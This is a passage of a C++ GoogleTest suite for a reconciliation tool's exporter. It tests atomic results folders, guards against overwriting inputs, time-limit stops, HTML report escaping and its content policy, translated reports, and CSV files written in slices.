    EXPECT_TRUE(fs::exists(out_ / "keep.txt"));
    EXPECT_TRUE(fs::exists(tmp_.path() / "outside.txt"));
    EXPECT_FALSE(fs::exists(out_ / "matched.parquet"));

    // A summary that is not JSON names nothing.
    put_file(out_ / "summary.json", "{not json");
    put_file(out_ / "matched.parquet", "old");
    Results again = results();
    write_results(again, out_);
    EXPECT_TRUE(fs::exists(out_ / "matched.parquet"));
}

TEST_F(Export, AnInputWithAResultsNameStopsBeforeAnythingIsWritten) {
    fs::create_directories(out_);
    const fs::path input = out_ / "matched.csv";
    put_file(input, "id,amount\n1,2\n");
    // The earlier summary lists the input's name, so the file is exposed to removal as well as to
    // being overwritten.
    put_file(out_ / "summary.json", R"({"files": {"matched": "matched.csv"}})");
    const auto before = snapshot(out_);
    Results r = results();
    try {
        // The input at risk is passed as the right side here and as the left side further down, so
        // both are covered.
        write_results(r, out_, "csv", Inputs{tmp_.path() / "other.csv", input});
        FAIL() << "the guard let an input be overwritten";
    } catch (const LoadError& e) {
        EXPECT_STREQ(e.what(),
                     "matched.csv is one of the files being reconciled, and a results file has "
                     "the same name. Choose another results folder.");
    }
    EXPECT_EQ(snapshot(out_), before);

    // The same file under another path (a hard link) is still the input.
    const fs::path linked = tmp_.path() / "linked.csv";
    // A hard link shares the file but not the path, so comparing paths would miss it; the file's
    // identity has to be compared.
    fs::create_hard_link(input, linked);
    // This run would write matched.xlsx and not matched.csv, yet the input is refused all the
    // same.
    EXPECT_THROW(write_results(r, out_, "xlsx", Inputs{linked, tmp_.path() / "x.csv"}), LoadError);
    EXPECT_EQ(snapshot(out_), before);
}

TEST_F(Export, AFolderThatCannotBeUsedFailsAndKeepsEarlierFiles) {
    // An ordinary file stands where the folder should be: first as the folder itself, then as its
    // parent.
    put_file(tmp_.path() / "file", "not a folder");
    Results r = results();
    EXPECT_THROW(write_results(r, tmp_.path() / "file"), FileSystemError);
    EXPECT_EQ(read_file(tmp_.path() / "file"), "not a folder");
    EXPECT_THROW(write_results(r, tmp_.path() / "file" / "below"), FileSystemError);
    EXPECT_THROW(write_results(r, "/proc/quorvel-results"), FileSystemError);
    // A folder that exists but takes no staging folder, even for root.
    EXPECT_THROW(write_results(r, "/proc"), FileSystemError);

    // The skip comes this late so that the checks above also run for root, whom the permission
    // bits below would not stop.
    if (::geteuid() == 0) GTEST_SKIP() << "root writes into read-only folders";
    write_results(r, out_);
    const auto before = snapshot(out_);
    // Read and execute still allow listing the folder and opening its files, but no new entry can
    // be created in it.
    fs::permissions(out_, fs::perms::owner_read | fs::perms::owner_exec);
    Results again = results(true);
    EXPECT_THROW(write_results(again, out_, "xlsx"), FileSystemError);
    // Write permission is restored before the comparison, and it is needed again when the
    // temporary folder is removed.
    fs::permissions(out_, fs::perms::owner_all);
    EXPECT_EQ(snapshot(out_), before);
}

TEST_F(Export, ADatabaseFailureHalfWayLeavesTheFolderAsItWas) {
    Results first = results(true);
    write_results(first, out_);
    const auto before = snapshot(out_);
    // The view remains but fails as soon as it is read. Without a name pair right_only comes last,
    // so three piles have already been written by then and must not show up in the folder.
    con_.exec("DROP TABLE t_right");  // the last pile's view no longer works
    for (const char* fmt : {"csv", "xlsx", "parquet"}) {
        SCOPED_TRACE(fmt);
        // A different format from the first run's would add and remove files if it got through, so
        // the snapshot catches both kinds of change.
        Results r = results();
        EXPECT_THROW(write_results(r, out_, fmt), DuckError);
        EXPECT_EQ(snapshot(out_), before);
    }
}

TEST_F(Export, ATimeLimitStopAtAnyCheckLeavesTheFolderExactlyAsBefore) {
    // Enough rows that the XLSX writer checks the clock inside its loop.
    con_.exec(
        "CREATE OR REPLACE VIEW v_different AS SELECT 'x' AS \"What differs\", i AS "
        "\"Left row\" FROM range(1500) r(i)");
    for (const char* fmt : {"csv", "xlsx"}) {
        SCOPED_TRACE(fmt);
        // A first, undisturbed run into a scratch folder counts the checks. The loop below then
        // stops the export at each of them in turn, which relies on the same input giving the same
        // number of checks.
        int calls = 0;
        detail::set_deadline_hook([&] { ++calls; });
        {
            TempDir scratch;
            Results r = results();
            write_results(r, scratch.path(), fmt);
        }
        // Guards the test itself: with few checks or none, the loop below would prove next to
        // nothing.
        ASSERT_GT(calls, 5);
        const int total = calls;

        Results earlier = results(true);
        // The hook still holds the counter from above; it is cleared so that the baseline export
        // runs freely.
        detail::set_deadline_hook({});
        // The baseline is Parquet, so a run that got through would both add its own files and
        // delete the old ones, and a half-done swap would be visible.
        write_results(earlier, out_, "parquet");
        put_file(out_ / "mine.txt", "mine");
        const auto before = snapshot(out_);
        for (int stop_at = 1; stop_at <= total; ++stop_at) {
            SCOPED_TRACE(stop_at);
            int seen = 0;
            detail::set_deadline_hook([&] {
                // Fires on the check numbered `stop_at` exactly; with 3, the first two pass and
                // the third throws. The counter starts again on each turn.
                if (++seen == stop_at) throw LimitStop(LimitStop::Kind::time, 1, "time is up");
            });
            Results r = results();
            EXPECT_THROW(write_results(r, out_, fmt), LimitStop);
            EXPECT_EQ(snapshot(out_), before);
        }
        detail::set_deadline_hook({});
        // The next format starts from an empty place and writes its own baseline.
        fs::remove_all(out_);
    }
}

TEST_F(Export, TheCommandsTimeLimitStopsTheExport) {
    Results earlier = results(true);
    write_results(earlier, out_);
    const auto before = snapshot(out_);
    // A limit of a nanosecond, and a short sleep after it, so the time is already used up when the
    // export makes its first check.
    limits::configure(0.0, 1e-9);
    std::this_thread::sleep_for(std::chrono::milliseconds(2));
    Results r = results();
    try {
        write_results(r, out_, "xlsx");
        // ADD_FAILURE records the failure and goes on, where FAIL would leave the test before the
        // limits are set back below.
        ADD_FAILURE() << "the export ran past the time limit";
    } catch (const LimitStop& stop) {
        EXPECT_EQ(stop.exit_code(), 6);
    }
    // Without this the tiny limit would stop the exports of later tests.
    limits::configure(0.0, 0.0);
    EXPECT_EQ(snapshot(out_), before);
}

TEST_F(Export, AnUnknownFormatIsRefused) {
    Results r = results();
    EXPECT_THROW(write_results(r, out_, "ods"), std::invalid_argument);
    // The refusal comes before the output folder is created.
    EXPECT_FALSE(fs::exists(out_));
}

// ---- report.html ----

// The page without its doctype, which XML does not know, parsed strictly as XML: every
// element closed, every text escaped.
struct Page {
    // Parsing runs without the recovery option, so one unclosed element or stray character leaves
    // `doc` null. Tests have to assert that it is not null before they use the methods below.
    explicit Page(const std::string& html) {
        const std::string doctype = "<!doctype html>";
        EXPECT_TRUE(html.starts_with(doctype));
        // Throws when the page is shorter than the doctype, as it is for a report that was never
        // written.
        const std::string body = html.substr(doctype.size());
        doc = xmlReadMemory(body.data(), static_cast<int>(body.size()), "report.html", "UTF-8",
                            XML_PARSE_NONET | XML_PARSE_NOERROR | XML_PARSE_NOWARNING);
    }
    ~Page() {
        if (doc) xmlFreeDoc(doc);
    }
    // Two copies would free the same document twice.
    Page(const Page&) = delete;
    Page& operator=(const Page&) = delete;

    // Every element, depth first.
    std::vector<xmlNode*> elements() const {
        std::vector<xmlNode*> out;
        collect(xmlDocGetRootElement(doc), out);
        return out;
    }
    // Walks the siblings in a loop and goes into the children by recursion, adding a node before
    // its children, so the result follows the order of the page. Text nodes and comments are
    // skipped.
    static void collect(xmlNode* node, std::vector<xmlNode*>& out) {
        for (; node; node = node->next) {
            if (node->type != XML_ELEMENT_NODE) continue;
            out.push_back(node);
            collect(node->children, out);
        }
    }
    // A missing attribute gives the same empty text as an empty one. libxml2 returns a copy that
    // has to be released with its own xmlFree.
    static std::string attr(xmlNode* node, const char* name) {
        xmlChar* value = xmlGetProp(node, reinterpret_cast<const xmlChar*>(name));
        std::string out = value ? reinterpret_cast<const char*>(value) : "";
        xmlFree(value);
        return out;
    }
    // Joins the text of the node and everything beneath it with entities decoded, so "&lt;b&gt;"
    // in the page compares as "<b>".
    static std::string text(xmlNode* node) {
        xmlChar* value = xmlNodeGetContent(node);
        std::string out = value ? reinterpret_cast<const char*>(value) : "";
        xmlFree(value);
        return out;
    }
    static std::string name(xmlNode* node) { return reinterpret_cast<const char*>(node->name); }
    // The texts of the elements of this class.
    std::vector<std::string> texts_of(const std::string& cls) const {
        // The whole attribute must match: "n ok" finds elements with exactly that class text, and
        // "n" alone would not find them.
        std::vector<std::string> out;
        for (xmlNode* node : elements())
            if (attr(node, "class") == cls) out.push_back(text(node));
        return out;
    }

    xmlDoc* doc = nullptr;
};

TEST_F(Export, TheReportIsWellFormedRunsNoScriptAndCarriesItsPolicy) {
    // Control characters and U+FFFF in the data would make the page malformed.
    con_.exec(
        "CREATE OR REPLACE VIEW v_right AS SELECT 9::BIGINT AS \"Row\", 'R' || chr(1) || '9' || "
        "chr(65535) || chr(9) AS ref");
    // The name pair makes the page carry its optional pile too, so that part is parsed as well.
    Results r = results(true);
    write_results(r, out_);
    Page page(read_file(out_ / "report.html"));
    ASSERT_NE(page.doc, nullptr) << "report.html is not well-formed";
    xmlNode* root = xmlDocGetRootElement(page.doc);
    EXPECT_EQ(Page::name(root), "html");
    EXPECT_EQ(Page::attr(root, "lang"), "en");
    bool policy = false, charset = false;
    for (xmlNode* node : page.elements()) {
        const std::string tag = Page::name(node);
        EXPECT_NE(tag, "script");
        EXPECT_NE(tag, "link");
        EXPECT_NE(tag, "img");
        // The policy is compared word for word: it blocks all loading except inline styles, and
        // forbids a base address and form targets.
        if (tag == "meta" && Page::attr(node, "http-equiv") == "Content-Security-Policy") {
            policy = true;
            EXPECT_EQ(Page::attr(node, "content"),
                      "default-src 'none'; style-src 'unsafe-inline'; base-uri 'none'; "
                      "form-action 'none'");
        }
        if (tag == "meta" && Page::attr(node, "charset") == "utf-8") charset = true;
        // Attributes whose names start with "on" are event handlers, which would run script
        // without a script element.
        for (xmlAttr* a = node->properties; a; a = a->next)
            EXPECT_FALSE(std::string(reinterpret_cast<const char*>(a->name)).starts_with("on"));
    }
    EXPECT_TRUE(policy);
    EXPECT_TRUE(charset);
    // Values from the data arrive as text, never as markup.
    EXPECT_EQ(page.texts_of("title"), std::vector<std::string>{"Payouts <March>"});
    // The parser has decoded the entities, so a cell whose text equals the raw value shows that it
    // was escaped once: not left as markup, not escaped twice.
    bool memo = false;
    for (xmlNode* node : page.elements())
        if (Page::name(node) == "td" && Page::text(node) == "<b>&'x") memo = true;
    EXPECT_TRUE(memo);
    // The value was "R", U+0001, "9", U+FFFF and a tab. The two characters XML forbids are gone
    // and the tab, which it allows, is kept.
    bool ref = false;
    for (xmlNode* node : page.elements())
        if (Page::name(node) == "td" && Page::text(node) == "R9\t") ref = true;
    EXPECT_TRUE(ref);
}

TEST_F(Export, TheReportShowsEveryCardOfTheRun) {
    Results r = results(true);
    r.warnings = {"a warning"};
    // render_report takes the finished review through its argument, so the test builds it first,
    // as an export does once the piles are written.
    const Json review = r.review();
    Page page(render_report(r, REPORT_SAMPLE, &review));
    ASSERT_NE(page.doc, nullptr);
    EXPECT_EQ(page.texts_of("verdict"),
              std::vector<std::string>{"Zahlungsempfänger is 250.25 lower than Left in total."});
    // The findings: a pile's tone by its kind, its amount, its patterns with their hint.
    std::vector<std::string> tones;
    // List items with a class starting with "f" are the findings and notes, collected in page
    // order.
    for (xmlNode* node : page.elements())
        if (Page::name(node) == "li" && Page::attr(node, "class").starts_with("f"))
            tones.push_back(Page::attr(node, "class"));
    // In turn: the pile of differing rows, the rows found on the left side alone, and the note,
    // which has no tone of its own.
    EXPECT_EQ(tones, (std::vector<std::string>{"f warn", "f bad", "f"}));
    EXPECT_EQ(page.texts_of("amt"), (std::vector<std::string>{"200.25", "100.00"}));
    // Relies on page order: the pattern's hint is the second element with this class.
    EXPECT_EQ(page.texts_of("muted")[1], "Allow 0.35.");
    // The counts, each with its colour.
    EXPECT_EQ(page.texts_of("n ok"), std::vector<std::string>{"4"});
    // 30 rows that differ and 1 paired by name; the two counts below are the one-side piles.
    EXPECT_EQ(page.texts_of("n warn"), (std::vector<std::string>{"30", "1"}));
    EXPECT_EQ(page.texts_of("n bad"), (std::vector<std::string>{"1", "1"}));
    // The raw page is needed from here on, because these checks are about neighbouring tags and
    // exact cell markup.
    const std::string html = render_report(r, REPORT_SAMPLE, &review);
    EXPECT_NE(html.find("<b>Notes</b><ul><li>a warning</li></ul>"), std::string::npos);
    // The bridge: the gap, and the right side's rows as their part of it, each with the
    // side it makes higher.
    EXPECT_NE(html.find("<b>Why the totals differ</b>"), std::string::npos);
    EXPECT_NE(html.find("(Amount vs Net)"), std::string::npos);
    EXPECT_NE(html.find("<td><b>Gap</b></td><td class=\"num\"><b>250.25</b></td><td "
                        "class=\"muted\">Left higher</td>"),
              std::string::npos);
    // The right side's own rows total 50.00. The gap is left minus right, so their part is -50.00
    // and the right side is the higher one.
    EXPECT_NE(html.find("<td>\u2026 from rows only in Zahlungsempfänger</td><td "
                        "class=\"num\">-50.00</td><td class=\"muted\">Zahlungsempfänger "
                        "higher</td>"),
              std::string::npos);
    // The piles, without matched; the long one cut to the sample.
    EXPECT_EQ(html.find("Only in Left</b>"), html.rfind("Only in Left</b>"));
    EXPECT_NE(html.find("<b>Paired by similar name, check each</b><div class=\"wrap\">"),
              std::string::npos);
    EXPECT_NE(html.find("Showing 25 of 30. Full list in the different file."), std::string::npos);
    // The 25th row, 25 * 1.25, is the last one inside the sample.
    EXPECT_NE(html.find("<td class=\"num\">31.25</td>"), std::string::npos);
    EXPECT_EQ(html.find("A1</td>"), std::string::npos) << "the matched pile is not shown";
}

// A bridge row shows its part of the gap (left - right) with one sign, rounded as every
// amount shown, and the side whose total it makes higher.
TEST_F(Export, EachBridgeRowHasOneSignAndSaysWhichSideItMakesHigher) {
    // A right-hand total of -12.90 enters the gap as -(-12.90) = 12.90, so the left is higher. On
    // the left -3.5450 keeps its sign and rounds away from zero to -3.55. 0.0040 rounds to 0.00,
    // and a row that shows zero names no side.
    struct Case {
        const char* key;
        const char* value;
        const char* label;
        const char* shown;
        const char* way;
    } cases[] = {
        {"right_only_total", "-12.9000", "\u2026 from rows only in Zahlungsempfänger", "12.90",
         "Left higher"},
        {"right_only_total", "12.9000", "\u2026 from rows only in Zahlungsempfänger", "-12.90",
         "Zahlungsempfänger higher"},
        {"left_only_total", "-3.5450", "\u2026 from rows only in Left", "-3.55",
         "Zahlungsempfänger higher"},
        {"differences_on_matched", "0.0040", "\u2026 from differences on matched rows", "0.00", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.key) + " " + c.value);
        Results r = results();
        // One figure is changed and the rest stay, so the bridge no longer adds up; the row under
        // test is still drawn from its own figure.
        r.summary["bridge"][c.key] = c.value;
        const std::string html = render_report(r);
        // The full row is matched, so label, sign, rounding and side have to be right together.
        const std::string row = std::string("<tr><td>") + c.label + "</td><td class=\"num\">" +
                                c.shown + "</td><td class=\"muted\">" + c.way + "</td></tr>";
        EXPECT_NE(html.find(row), std::string::npos) << row;
    }
}

TEST_F(Export, TheReportLeavesOutCardsThatHaveNothingToShow) {
    Results r = results(false, false);
    // The view still holds 30 rows; the card goes away because the count is zero.
    r.summary["different"] = 0;
    // No review is passed, and the function in `r.review` does not stand in for it: the review
    // card is missing.
    Page page(render_report(r));
    ASSERT_NE(page.doc, nullptr);
    const std::string html = render_report(r);
    EXPECT_EQ(html.find("Why the totals differ"), std::string::npos);
    EXPECT_EQ(html.find("Notes"), std::string::npos);
    EXPECT_EQ(html.find("card review"), std::string::npos);
    EXPECT_EQ(html.find("Matched but different</b>"), std::string::npos);
    // The piles' cards are gone, but their counts are still shown, as zeros.
    EXPECT_EQ(page.texts_of("n warn"), (std::vector<std::string>{"0", "0"}));
}

TEST_F(Export, TheReportSpeaksTheActiveLanguageWhileResultFilesStayEnglish) {
    // The override holds until the end of the test.
    i18n::LangOverride german(std::string("de"));
    Results r = results();
    // Together with the view below this is a side whose rows were added up, which brings in the
    // "rows combined" header for translation.
    r.left.summed = true;
    con_.exec(
        "CREATE OR REPLACE VIEW v_left AS SELECT 'K1' AS \"Left: key\", 2 AS \"Left: rows "
        "combined\", 1234.5::DECIMAL(18,4) AS \"Left: Amount\"");
    write_results(r, out_, "csv", std::nullopt, false);
    // The CSV written by the same call keeps its English headers.
    EXPECT_TRUE(read_file(out_ / "different.csv").starts_with("What differs,Matched by,"));
    const std::string html = read_file(out_ / "report.html");
    Page page(html);
    ASSERT_NE(page.doc, nullptr);
    EXPECT_EQ(Page::attr(xmlDocGetRootElement(page.doc), "lang"), "de");
    // Fixed headers are translated. In "Differenz (Amount)" the column's own name stays as the
    // data has it, and the fixed value "key" becomes "Schlüssel".
    EXPECT_NE(html.find("<th>Abweichung</th><th>Zugeordnet über</th>"), std::string::npos);
    EXPECT_NE(html.find("<th>Differenz (Amount)</th>"), std::string::npos);
    EXPECT_NE(html.find("<td>Schlüssel</td>"), std::string::npos);
    EXPECT_NE(html.find("<th>Left: Schlüssel</th><th>Left: zusammengefasste Zeilen</th>"),
              std::string::npos);
    // German number style: a point between thousands and a comma before the decimals.
    EXPECT_NE(html.find("<td class=\"num\">1.234,50</td>"), std::string::npos);
    EXPECT_NE(html.find("<td class=\"num\">-50,00</td><td class=\"muted\">Zahlungsempfänger "
                        "höher</td>"),
              std::string::npos);
    // 36 is the right side's row count from the summary.
    EXPECT_NE(html.find("(36 Zeilen)"), std::string::npos);
}

// ---- from a real reconciliation ----

TEST(ExportReconciliation, ARunsResultsOpenInTheirReaders) {
    // This test brings its own database, because the reconciliation makes the piles here and the
    // fixture's views are not wanted.
    Database db;
    Connection con(db);
    con.exec("CREATE TABLE payouts (id VARCHAR, amount VARCHAR, memo VARCHAR)");
    con.exec(
        "INSERT INTO payouts VALUES ('A1', '10.00', 'x'), ('A2', '20.00', '-7'), "
        "('A3', '5.00', '=1+1')");
    con.exec("CREATE TABLE bank (ref VARCHAR, net VARCHAR)");
    con.exec("INSERT INTO bank VALUES ('A1', '10.00'), ('A2', '19.00'), ('B9', '3.00')");
    TempDir tmp;
    const fs::path left_file = tmp.path() / "payouts.csv", right_file = tmp.path() / "bank.csv";
    // The rows come from the tables above. The files hold a header alone and serve as the inputs
    // whose paths are checked and recorded.
    put_file(left_file, "id,amount,memo\n");
    put_file(right_file, "ref,net\n");
    load::TableInfo left{"payouts", left_file, {"id", "amount", "memo"}, 1, 3, ',', {}};
    load::TableInfo right{"bank", right_file, {"ref", "net"}, 1, 3, ',', {}};
    // Matching is by id against ref, comparing amount with net. A1 agrees, A2 differs by 20.00 -
    // 19.00, A3 is on the left alone and B9 on the right alone.
    const auto recipe = recipe::Recipe::from_dict(
        {{"name", "Payouts"},
         {"keys", {{{"left", "id"}, {"right", "ref"}}}},
         {"compare", {{{"left", "amount"}, {"right", "net"}, {"type", "amount"}}}}});
    engine::Result result = engine::reconcile(con, left, right, recipe);

    const fs::path out = tmp.path() / "out";
    Written written = write_results(result, out, "csv", Inputs{left_file, right_file});
    EXPECT_EQ(written["report"], out / "report.html");

    Json summary = Json::parse(read_file(out / "summary.json"));
    EXPECT_EQ(summary["recipe"]["name"], "Payouts");
    EXPECT_EQ(summary["summary"]["different"], 1);
    EXPECT_EQ(summary["inputs"]["left"], left_file.string());
    Json review = Json::parse(read_file(out / "review.json"));
    EXPECT_EQ(review["version"], 1);
    // The left total is 35.00 and the right total 32.00.
    EXPECT_EQ(review["gap"], "3.00");
    EXPECT_FALSE(review["findings"].empty());

    EXPECT_EQ(read_file(out / "left_only.csv").substr(0, 3), "\xEF\xBB\xBF");
    // A3 is the single row in this file, so the scalar is its memo, with the quote the CSV adds.
    EXPECT_EQ(con.scalar("SELECT memo FROM read_csv(" + lit((out / "left_only.csv").string()) +
                         ", all_varchar = true)"),
              "'=1+1");
    Page page(read_file(out / "report.html"));
    ASSERT_NE(page.doc, nullptr);
    EXPECT_EQ(page.texts_of("verdict").size(), 1u);
    EXPECT_EQ(page.texts_of("n ok"), std::vector<std::string>{"1"});
}

// The report samples a one-side pile by the size of each row's amount, largest first, with
// blank amounts last; it picks them among the side's unpaired rows, or, for results that
// do not name those, among the pile joined to the prepared table, and both ways agree.
TEST(ExportReconciliation, TheReportSamplesOneSidePilesByTheirLargestAmounts) {
    Database db;
    Connection con(db);
    // 7 and 40 share no factor, so the 40 rows get 40 different amounts from 0 to 39 and no tie
    // can blur the order. Row 5 would have had 35.00 and is left blank instead.
    con.exec(
        "CREATE TABLE payouts AS SELECT 'L' || lpad(CAST(i AS VARCHAR), 2, '0') AS id, CASE WHEN "
        "i = 5 THEN NULL ELSE CAST((i * 7) % 40 AS VARCHAR) || '.00' END AS amount FROM "
        "range(40) t(i)");
    con.exec("CREATE TABLE bank (ref VARCHAR, net VARCHAR)");
    // Both rows match in id and amount (17 * 7 = 119, and 119 % 40 = 39), so L00 and L17 are
    // paired and 38 rows remain on the left, more than the sample of 25.
    con.exec("INSERT INTO bank VALUES ('L00', '0.00'), ('L17', '39.00')");
    load::TableInfo left{"payouts", "payouts.csv", {"id", "amount"}, 1, 40, ',', {}};
    load::TableInfo right{"bank", "bank.csv", {"ref", "net"}, 1, 2, ',', {}};
    const auto recipe = recipe::Recipe::from_dict(
        {{"name", "Sample"},
         {"keys", {{{"left", "id"}, {"right", "ref"}}}},
         {"compare", {{{"left", "amount"}, {"right", "net"}, {"type", "amount"}}}}});
    engine::Result result = engine::reconcile(con, left, right, recipe);
    // The conversion gives a description the test can change before it draws the report a second
    // time.
    Results r = from_reconciliation(result);
    const std::string html = render_report(r, 25);
    // L17 (39.00) is paired; the largest left-only amounts are then 38.00 (L34), 37.00 (L11).
    const size_t first = html.find(">L34<"), second = html.find(">L11<");
    ASSERT_NE(first, std::string::npos);
    ASSERT_NE(second, std::string::npos);
    EXPECT_LT(first, second);
    EXPECT_EQ(html.find(">L05<"), std::string::npos) << "a blank amount sorts last";
    // With this name empty the report has to take the other route, through the prepared table; the
    // page must come out the same to the last character.
    r.left.unpaired.clear();
    EXPECT_EQ(render_report(r, 25), html);
}

// The slices of a pile's keys cover every key exactly once, in order, however the keys
// divide; a pile is cut into slices only when it is large enough, never into more than
// one for every two threads or the cap.
TEST(PileSlices, BoundsCoverEveryKeyOnceAndCountsFollowRowsAndThreads) {
    for (const auto& [keys, count] :
         std::vector<std::pair<int64_t, int64_t>>{{10, 3}, {7, 7}, {3, 5}, {1000001, 8}, {0, 2}}) {
        const std::vector<int64_t> b = slice_bounds(keys, count);
        ASSERT_EQ(b.size(), static_cast<size_t>(count + 1)) << keys << "/" << count;
        EXPECT_EQ(b.front(), std::numeric_limits<int64_t>::min());
        EXPECT_EQ(b.back(), std::numeric_limits<int64_t>::max());
        for (size_t i = 1; i < b.size(); ++i) EXPECT_LE(b[i - 1], b[i]) << keys << "/" << count;
        for (int64_t key : {int64_t{1}, keys / 2 + 1, keys}) {
            int64_t holders = 0;
            for (size_t i = 0; i + 1 < b.size(); ++i) holders += b[i] <= key && key < b[i + 1];
            EXPECT_EQ(holders, 1) << "key " << key << " of " << keys << " in " << count;
        }
    }
    struct Case {
        int64_t rows, threads, slices;
    };
    for (const Case& c : {Case{0, 15, 1}, Case{199999, 15, 1}, Case{200001, 15, 2},
                          Case{600001, 15, 4}, Case{4000000, 15, 4}, Case{4000000, 6, 3},
                          Case{4000000, 4, 2}, Case{4000000, 2, 1}, Case{4000000, 0, 1}}) {
        EXPECT_EQ(slice_count(c.rows, c.threads), c.slices) << c.rows << " rows, " << c.threads;
    }
}

// Every pile of a reconciliation written in slices is byte for byte the pile written
// whole: with and without the byte-order mark, with empty slices, risky texts that get
// their leading quote, a raw column named like the pile's row column, repeated and blank
// keys, and a summed side or a name pair.
TEST(PileSlices, APileWrittenInSlicesIsThePileWrittenWhole) {
    Database db;
    Connection con(db);
    // 300 left rows, shuffled against their keys so that the piles' order is the sort's;
    // the bank has every third order, some with another amount, some twice, plus its own.
    con.exec(
        "CREATE TABLE payouts AS SELECT CASE WHEN i % 37 = 0 THEN NULL WHEN i % 11 = 0 THEN "
        "'=K' || (i % 150) ELSE 'K' || ((i * 7919) % 300) END AS id, CASE WHEN i % 13 = 0 "
        "THEN '-x' || i ELSE CAST(i % 50 AS VARCHAR) || '.25' END AS amount, 'n' || (i % 20) "
        "AS name, '+' || i AS \"Row\" FROM range(300) t(i)");
    con.exec(
        "CREATE TABLE bank AS SELECT 'K' || ((i * 3) % 330) AS ref, CAST((i * 3) % 50 + "
        "CASE WHEN i % 9 = 0 THEN 1 ELSE 0 END AS VARCHAR) || '.25' AS net, 'n' || (i % 25) "
        "AS payee FROM range(130) t(i)");
    load::TableInfo left{"payouts", "payouts.csv", {"id", "amount", "name", "Row"}, 1, 300,
                         ',', {}};
    load::TableInfo right{"bank", "bank.csv", {"ref", "net", "payee"}, 1, 130, ',', {}};
    const recipe::Json base = {{"name", "Slices"},
                               {"keys", {{{"left", "id"}, {"right", "ref"}}}},
                               {"compare", {{{"left", "amount"}, {"right", "net"}, {"type", "amount"}}}}};
    recipe::Json summed = base, named = base;
    summed["sum_left"] = true;
    named["fuzzy"] = {{"left", "name"}, {"right", "payee"}};
    TempDir dir;
    for (const recipe::Json& d : {base, summed, named}) {
        engine::Result result = engine::reconcile(con, left, right, recipe::Recipe::from_dict(d));
        ASSERT_EQ(result.slices.size(), result.tables.size()) << d.dump();
        for (const auto& [pile, view] : result.tables) {
            const engine::PileSlices& slices = result.slices.at(pile);
            for (const bool bom : {true, false}) {
                const fs::path whole = dir.path() / ("whole-" + pile + ".csv");
                write_csv(con, view, whole, bom);
                const std::string expected = read_file(whole);
                fs::remove(whole);
                // 40 slices of 300 keys leave some slices of a small pile empty; one
                // slice is the pile read whole through its macro.
                for (const int64_t count : {1, 2, 3, 40}) {
                    const fs::path sliced = dir.path() / ("sliced-" + pile + ".csv");
                    write_csv_slices(con, view, {slices.macro, slices.keys}, count, sliced, bom);
                    EXPECT_EQ(read_file(sliced), expected)
                        << pile << " in " << count << " slices, bom " << bom << ", " << d.dump();
                    fs::remove(sliced);
                }
            }
        }
    }
    EXPECT_TRUE(fs::is_empty(dir.path())) << "a part file was left behind";
}

}  // namespace
}  // namespace quorvel::exporter

namespace quorvel::exporter {
namespace {

// A CSV file with the byte-order mark is DuckDB's own copy behind the mark, byte for
// byte: with no row, one row, a row of empty texts, a header DuckDB quotes, and a
// one-column table, whose empty rows could not be told from none.
TEST(CsvWithMark, IsDuckDBsCopyBehindTheMark) {
    Database db;
    Connection con(db);
    TempDir dir;
    const std::vector<std::string> tables = {
        "SELECT 1 AS a, 'x' AS b WHERE false",
        "SELECT 1 AS a, 'x' AS b",
        "SELECT '' AS a, NULL::VARCHAR AS b",
        "SELECT i AS \"a,b\", 'say \"hi\"' AS \"q\"\"uote\", i * 2 AS \"line\nbreak\" FROM range(3) t(i)",
        "SELECT NULL::VARCHAR AS only FROM range(2)",
        "SELECT 'x' AS only WHERE false",
    };
    for (size_t i = 0; i < tables.size(); ++i) {
        const std::string view = "t" + std::to_string(i);
        con.exec("CREATE VIEW " + view + " AS " + tables[i]);
        const fs::path plain = dir.path() / (view + "-plain.csv");
        const fs::path marked = dir.path() / (view + "-marked.csv");
        write_csv(con, view, plain, false);
        write_csv(con, view, marked, true);
        EXPECT_EQ(read_file(marked), "\xEF\xBB\xBF" + read_file(plain)) << tables[i];
        fs::remove(plain);
        fs::remove(marked);
    }
    EXPECT_TRUE(fs::is_empty(dir.path())) << "a part file was left behind";
}

}  // namespace
}  // namespace quorvel::exporter
